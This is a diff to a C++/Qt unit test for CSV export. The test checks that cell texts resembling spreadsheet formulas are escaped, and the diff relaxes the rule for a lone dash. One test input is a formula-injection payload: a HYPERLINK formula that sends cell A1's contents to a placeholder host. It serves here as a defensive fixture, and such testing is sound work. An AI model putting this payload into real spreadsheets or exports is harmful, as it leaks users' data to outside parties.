@@ -205,7 +205,7 @@ TEST(Export, CsvTextsThatLookLikeFormulasStayTexts) {
         {"=HYPERLINK(\"http://x.example/?\"&A1,\"클릭\")",
          "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"클릭\"\")\""},
         {"+82-10-1234", "'+82-10-1234"},
-        {"-", "'-"},
+        {"-", "-"},          // a dash alone ("none") runs nothing
         {"-1234", "'-1234"}, // a telephone number kept as text
         {"@SUM(A1)", "'@SUM(A1)"},
         {"=1,2", "\"'=1,2\""},
@@ -228,7 +228,7 @@ TEST(Export, CsvTextsThatLookLikeFormulasStayTexts) {
     ASSERT_TRUE(f.open(QIODevice::ReadOnly));
     const QString all = QString::fromUtf8(f.readAll().mid(3));
     const QStringList lines = all.split(u"\r\n"_qs);
-    EXPECT_EQ(lines[0], u",메모,'-"_qs); // headers are texts too
+    EXPECT_EQ(lines[0], u",메모,-"_qs); // headers are texts too
     for (int r = 1; r <= n; ++r) {
         const QString field = QString::fromUtf8(cases[r - 1].csv);
         EXPECT_TRUE(lines[r].startsWith(QString::number(r) + u',' + field + u',')) << lines[r];
